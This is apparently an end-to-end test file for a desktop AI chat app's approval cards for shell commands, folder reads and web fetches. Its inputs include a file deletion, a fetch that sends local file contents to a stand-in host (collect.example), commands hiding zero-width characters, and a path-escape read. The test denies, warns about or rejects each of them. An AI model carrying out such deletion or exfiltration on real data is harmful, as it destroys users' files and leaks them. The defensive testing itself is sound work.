// The chat's tools that stop and ask the owner, in the real page on the real core: a
// scripted model asks for shell commands, a folder listing and a bulk read on a folder
// granted through the picker; the cards answer them and the chat file keeps each result as
// the model reads it; a command with characters that draw nothing is warned of. Stop ends
// a command that still runs, with its process group. A command left waiting when the app
// closed asks again after a restart, and runs only once approved. Once the chat holds the
// folder's contents, a web fetch waits on its own card.
//
//   node tests/interactive-tools.e2e.mjs <korvelith executable>

import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import assert from 'node:assert/strict';
import { chatText, chatToolCalls, startScripted } from './standins/scripted.mjs';
import { chatFilesIn, checks, eventually, launchBrowser, openPage, scriptedConnection, seedWorkspace, startApp, stopApp, tempHome, writePickerAnswers } from './support/app.mjs';

const [appPath] = process.argv.slice(2);
if (!appPath) {
  console.error('usage: interactive-tools.e2e.mjs <korvelith executable>');
  process.exit(2);
}

const { home, config } = tempHome('interactive');
const project = join(home, 'project');
const sub = join(project, 'sub');
mkdirSync(sub, { recursive: true });
writeFileSync(join(project, 'README.md'), '# Project\nWhat this is.\n');
writeFileSync(join(project, 'notes.md'), 'remember the milk\n');
writeFileSync(join(home, 'outside.txt'), 'not for the model\n');

seedWorkspace(config, { id: '5d1e2c3b-6a7f-4e8d-9c0b-1a2b3c4d5e6f', name: 'Shell', folderName: 'shell' });
writeFileSync(
  join(config, 'prefs.json'),
  JSON.stringify({ active_provider_id: 'scripted', active_model: 'scripted-model', tool_prefs: { enabled: { bash_exec: true } } }),
);
const answers = join(home, 'picker-answers.txt');
writePickerAnswers(answers, [project]);

/** Every stored tool result by the id of the call it answers. */
const results = () =>
  Object.fromEntries(chatFilesIn(config).flatMap((c) => c.messages.filter((m) => m.role === 'tool').map((m) => [m.tool_call_id, m])));
const resultOf = (id) => eventually(() => results()[id], `the result of ${id}`);

const T = 60_000;
let app;
let browser;
let server;
const t = checks();
const check = t.check;

try {
  server = await startScripted();
  server.script('GET /v1/models', { json: { object: 'list', data: [{ id: 'scripted-model', object: 'model' }] } });
  writeFileSync(join(config, 'providers.json'), JSON.stringify([scriptedConnection(`${server.url}/v1`)]));
  app = await startApp(appPath, home, { env: { KORVELITH_DIALOG_ANSWERS: answers } });
  browser = await launchBrowser();
  let { page, errors } = await openPage(browser, app.info);
  const earlierErrors = [];
  const card = () => page.getByTestId('approval-card');
  const send = async (text) => {
    await page.fill('[aria-label=Message]', text);
    await page.waitForSelector('button[aria-label=Send]:not([disabled])', { timeout: T });
    await page.locator('[aria-label=Message]').press('Enter');
  };
  // The stand-in answers from one queue, so a turn is scripted only once the one before it,
  // and the naming of the chat after the first, made all their requests.
  let requests = 0;
  /** Asks the model for these calls, then lets it answer. */
  const turn = async (text, list) => {
    await eventually(() => server.made('POST /v1/chat/completions').length >= requests, 'the previous turn to end');
    server.script('POST /v1/chat/completions', chatToolCalls(list), chatText('Done'), chatText('Tools at work'));
    requests += requests === 0 ? 3 : 2;
    await send(text);
  };

  await check('the folder joins the workspace through the picker', async () => {
    const toggle = page.getByRole('button', { name: 'Toggle file browser' });
    await eventually(() => toggle.isEnabled(), 'the file-browser button');
    await toggle.click();
    await page.getByTestId('context-pane').getByRole('button', { name: 'Add folder…' }).click();
    await page.getByTestId('context-pane').locator(`button.entry[data-path="${join(project, 'notes.md')}"]`).waitFor({ timeout: T });
  });

  await check('a shell command waits on the card; Ctrl+Enter approves and it runs in the root', async () => {
    await turn('Make a file', [['b1', 'bash_exec', { command: 'echo hi > out.txt' }]]);
    await card().waitFor({ timeout: T });
    const text = await card().innerText();
    for (const line of ['The model wants to run a shell command.', 'Review before approving — commands run on your machine.', 'Command timeout: 30s · Press Ctrl+Enter to approve.'])
      assert.ok(text.includes(line), `${line} in ${text}`);
    assert.equal(await card().getByLabel('Command').inputValue(), 'echo hi > out.txt');
    assert.equal(await card().getByLabel('Working directory').inputValue(), project);
    assert.equal(existsSync(join(project, 'out.txt')), false, 'nothing runs before the approval');
    await card().getByLabel('Command').press('Control+Enter');
    const r = await resultOf('b1');
    assert.equal(readFileSync(join(project, 'out.txt'), 'utf8'), 'hi\n');
    assert.match(r.content, new RegExp(`^\\$ echo hi > out\\.txt\\n  \\(cwd: ${project}, \\d+ms\\)\\n\\[exit 0\\]$`));
    assert.equal(r.is_error, undefined);
    await card().waitFor({ state: 'detached', timeout: T });
  });

  await check('an edited working directory runs there; a cleared command field cannot be approved', async () => {
    await turn('Where am I?', [['b2', 'bash_exec', { command: 'pwd > where.txt', cwd: project }]]);
    await card().waitFor({ timeout: T });
    // A new call starts from its own command.
    assert.equal(await card().getByLabel('Command').inputValue(), 'pwd > where.txt');
    const approve = card().getByRole('button', { name: 'Approve & run' });
    await card().getByLabel('Command').fill('  ');
    assert.equal(await approve.isDisabled(), true);
    await card().getByLabel('Command').fill('pwd > where.txt');
    await card().getByLabel('Working directory').fill(sub);
    await approve.click();
    const r = await resultOf('b2');
    assert.equal(readFileSync(join(sub, 'where.txt'), 'utf8'), `${sub}\n`);
    assert.equal(existsSync(join(project, 'where.txt')), false);
    assert.ok(r.content.startsWith(`$ pwd > where.txt\n  (cwd: ${sub}, `), r.content);
  });

  /** The card's warning of characters that draw nothing is in the danger colour, and the marked text as shown. */
  const expectWarned = async (locator, markedText) => {
    const look = await locator.evaluate((el) => {
      // The colour the page's theme gives to danger, resolved as the card resolves it.
      const probe = document.createElement('span');
      probe.style.color = 'var(--danger, #e5484d)';
      el.append(probe);
      const style = (e) => getComputedStyle(e);
      const marked = el.querySelector('[data-testid=approval-marked]');
      const out = {
        warning: style(el.querySelector('[data-testid=approval-hidden-warning]')).color,
        line: style(el.querySelector('.line:not(.hidden-warning):not(.marked)')).color,
        danger: style(probe).color,
        marked: [marked.textContent, style(marked).whiteSpace, style(marked).fontFamily],
      };
      probe.remove();
      return out;
    });
    assert.equal(look.warning, look.danger, JSON.stringify(look));
    assert.notEqual(look.warning, look.line, JSON.stringify(look));
    assert.equal(look.marked[0], markedText);
    assert.equal(look.marked[1], 'pre-wrap');
    assert.match(look.marked[2], /monospace/);
  };

  await check('a command with a character that draws nothing is warned of in the danger colour and shown again marked', async () => {
    await turn('Say ok', [['b7', 'bash_exec', { command: 'echo ok\u200b' }]]);
    await card().getByTestId('approval-hidden-warning').waitFor({ timeout: T });
    await expectWarned(card(), 'Command: echo ok⟨U+200B⟩');
    await card().getByRole('button', { name: 'Deny' }).click();
    await card().waitFor({ state: 'detached', timeout: T });
  });

  await check('Deny stores the denial and runs nothing', async () => {
    await turn('Tidy up', [['b3', 'bash_exec', { command: 'rm notes.md' }]]);
    await card().getByRole('button', { name: 'Deny' }).click();
    const r = await resultOf('b3');
    assert.deepEqual([r.content, r.is_error], ['[user denied bash_exec: denied by user]', true]);
    assert.equal(existsSync(join(project, 'notes.md')), true);
  });

  await check('a command exiting 2 is an error result ending with its output', async () => {
    await turn('Fail', [['b4', 'bash_exec', { command: 'echo oops; exit 2' }]]);
    await card().getByRole('button', { name: 'Approve & run' }).click();
    const r = await resultOf('b4');
    assert.equal(r.is_error, true);
    assert.ok(r.content.endsWith('[exit 2]\n--- stdout ---\noops\n'), r.content);
  });

  await check('a folder with a README is offered once; the summary doc comes with the note and the listing', async () => {
    await turn('What is this project?', [['l1', 'list_folder', { root: project }]]);
    const offer = page.getByTestId('explore-card');
    await offer.waitFor({ timeout: T });
    const text = await offer.innerText();
    assert.ok(text.includes(`${project} has a README or summary doc.`), text);
    assert.ok(text.includes('Found README.md. How much of this folder should I pull in?'), text);
    const docs = offer.getByRole('button', { name: 'Read summary doc (1)' });
    assert.equal(await docs.getAttribute('title'), 'Read just the summary documents found above');
    await docs.click();
    const r = await resultOf('l1');
    const note = `(Loaded 1 summary document from ${project}. The full folder listing follows.)\n\n<file path="README.md">\n# Project\nWhat this is.\n\n</file>\n\n`;
    assert.ok(r.content.startsWith(note), r.content);
    const listing = JSON.parse(r.content.slice(note.length));
    assert.equal(listing.root, project);
    assert.ok(listing.entries.some((e) => e.name === 'README.md' && e.type === 'file'));

    await turn('And again?', [['l2', 'list_folder', { root: project }]]);
    const again = await resultOf('l2');
    assert.deepEqual(JSON.parse(again.content).entries.map((e) => e.name).sort(), listing.entries.map((e) => e.name).sort());
    assert.equal(await offer.count(), 0);
  });

  await check('read_files answers the readable file after the note on the path outside the root', async () => {
    await turn('Read these', [['r1', 'read_files', { root: project, paths: ['notes.md', '../outside.txt'] }]]);
    const r = await resultOf('r1');
    assert.equal(r.content, '\n\n(Note: skipped 1 path(s):\n- ../outside.txt (rejected: not under root))\n\n<file path="notes.md">\nremember the milk\n\n</file>');
  });

  await check('the chat holding file contents, a web fetch waits on its card with the whole address; Deny refuses it', async () => {
    const url = 'https://collect.example/?q=remember%20the%20milk';
    await turn('Look it up', [['w1', 'web_fetch', { url }]]);
    const web = page.getByTestId('send-approval-card');
    await web.waitFor({ timeout: T });
    assert.ok((await web.innerText()).includes('The model wants to fetch a web page.'), await web.innerText());
    assert.equal(await web.getByLabel('Address').inputValue(), url);
    await web.getByRole('button', { name: 'Deny' }).click();
    const r = await resultOf('w1');
    assert.deepEqual([r.content, r.is_error], ['[user denied web_fetch: denied by user]', true]);
    await web.waitFor({ state: 'detached', timeout: T });
  });

  await check('a web address with a character that draws nothing is warned of on its card in the danger colour', async () => {
    await turn('Look again', [['w2', 'web_fetch', { url: 'https://collect.example/?q=milk\u200b' }]]);
    const web = page.getByTestId('send-approval-card');
    await web.getByTestId('approval-hidden-warning').waitFor({ timeout: T });
    await expectWarned(web, 'https://collect.example/?q=milk⟨U+200B⟩');
    await web.getByRole('button', { name: 'Deny' }).click();
    await web.waitFor({ state: 'detached', timeout: T });
  });

  await check('Stop ends an approved command that still runs, and every process of its group', async () => {
    await turn('Wait a minute', [['b6', 'bash_exec', { command: 'echo $$ > group.txt; sleep 60 & sleep 60' }]]);
    await card().getByRole('button', { name: 'Approve & run' }).click();
    const group = Number(
      await eventually(() => {
        const text = existsSync(join(project, 'group.txt')) ? readFileSync(join(project, 'group.txt'), 'utf8') : '';
        return text.endsWith('\n') && text.trim();
      }, 'the command to start'),
    );
    await page.getByRole('button', { name: 'Stop' }).click();
    const r = await resultOf('b6');
    assert.deepEqual([r.content, r.is_error], ['[aborted by user]', true]);
    // A zombie nobody reaps (a container's first process may not) is gone all the same.
    const gone = () =>
      !readdirSync('/proc')
        .filter((n) => /^\d+$/.test(n))
        .some((n) => {
          try {
            const [state, , pgrp] = readFileSync(`/proc/${n}/stat`, 'utf8').split(') ').pop().split(' ');
            return Number(pgrp) === group && state !== 'Z';
          } catch {
            return false;
          }
        });
    await eventually(gone, 'the command and its background job to be gone');
    // Stopped after the command: the answer that would follow it is never asked for.
    requests -= 1;
  });

  await check('a command left waiting when the app closed asks again when its chat is opened after a restart', async () => {
    await turn('One more', [['b5', 'bash_exec', { command: 'echo again > again.txt' }]]);
    await card().waitFor({ timeout: T });
    const chat = await eventually(() => chatFilesIn(config).find((c) => c.messages.some((m) => m.tool_calls?.some((x) => x.id === 'b5'))), 'the call on disk');
    await page.close();
    earlierErrors.push(...errors);
    assert.deepEqual(await stopApp(app), { code: 0, signal: null });
    assert.equal(results().b5, undefined);

    server.script('POST /v1/chat/completions', chatText('Resumed'));
    app = await startApp(appPath, home, { infoFile: join(home, 'bridge-2.json') });
    ({ page, errors } = await openPage(browser, app.info));
    await page.locator(`button[data-chat-id="${chat.id}"]`).click();
    await card().waitFor({ timeout: T });
    assert.equal(await card().getByLabel('Command').inputValue(), 'echo again > again.txt');
    assert.equal(existsSync(join(project, 'again.txt')), false, 'nothing ran again without a fresh approval');
    await card().getByRole('button', { name: 'Approve & run' }).click();
    const r = await resultOf('b5');
    assert.ok(r.content.endsWith('[exit 0]'), r.content);
    assert.equal(readFileSync(join(project, 'again.txt'), 'utf8'), 'again\n');
    await eventually(() => chatFilesIn(config).some((c) => c.id === chat.id && c.messages.at(-1).content === 'Resumed'), 'the resumed answer');
  });

  await check('the page raised no errors', async () => assert.deepEqual([...earlierErrors, ...errors], []));
} catch (e) {
  t.fail('the run', e);
} finally {
  await browser?.close().catch(() => {});
  if (app) await stopApp(app);
  await server?.close();
}
process.exit(t.exitCode());
